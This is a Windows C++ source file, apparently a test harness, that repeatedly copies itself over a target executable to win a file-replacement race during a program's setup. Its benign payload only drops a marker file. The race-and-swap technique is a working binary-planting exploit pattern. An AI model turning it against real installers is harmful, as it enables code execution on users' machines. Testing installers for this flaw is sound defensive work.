// A user's program racing setup for a file's name, as in the attack on a program setup starts
// after installing it:
//   swapper swap TARGET STOP REPORT
// waits until TARGET exists, then copies itself beside TARGET and renames the copy over TARGET,
// again and again (a few hundred times a second), until the file STOP exists, two minutes have
// passed, or a rename succeeds after one was refused (the file was let go); REPORT then holds
// "replaced N refused M". Started under any other name without arguments (as the payload that
// took TARGET's name and was started), it leaves "<its own path>.payload" beside itself.
#include <windows.h>
#include <shellapi.h>

#include <string>

namespace {

bool Exists(const std::wstring& path) { return GetFileAttributesW(path.c_str()) != INVALID_FILE_ATTRIBUTES; }

void WriteText(const std::wstring& path, const std::string& text) {
  HANDLE file = CreateFileW(path.c_str(), GENERIC_WRITE, 0, nullptr, CREATE_ALWAYS, FILE_ATTRIBUTE_NORMAL, nullptr);
  if (file == INVALID_HANDLE_VALUE) return;
  DWORD written = 0;
  WriteFile(file, text.data(), static_cast<DWORD>(text.size()), &written, nullptr);
  CloseHandle(file);
}

}  // namespace

int WINAPI wWinMain(HINSTANCE, HINSTANCE, PWSTR, int) {
  wchar_t self[MAX_PATH];
  const DWORD length = GetModuleFileNameW(nullptr, self, MAX_PATH);
  if (length == 0 || length >= MAX_PATH) return 1;
  int count = 0;
  LPWSTR* words = CommandLineToArgvW(GetCommandLineW(), &count);
  if (words == nullptr || count != 5 || std::wstring(words[1]) != L"swap") {
    WriteText(std::wstring(self, length) + L".payload", "the payload ran");
    return 0;
  }
  const std::wstring target = words[2];
  const std::wstring stop = words[3];
  const std::wstring report = words[4];
  const std::wstring copy = target + L".swap";
  const DWORD start = GetTickCount();
  while (!Exists(target) && !Exists(stop) && GetTickCount() - start < 120000) Sleep(1);
  long replaced = 0;
  long refused = 0;
  while (!Exists(stop) && GetTickCount() - start < 120000) {
    Sleep(2);
    if (!CopyFileW(self, copy.c_str(), FALSE)) continue;
    if (MoveFileExW(copy.c_str(), target.c_str(), MOVEFILE_REPLACE_EXISTING)) {
      ++replaced;
      if (refused > 0) break;
    } else {
      ++refused;
    }
  }
  DeleteFileW(copy.c_str());
  WriteText(report, "replaced " + std::to_string(replaced) + " refused " + std::to_string(refused));
  return 0;
}
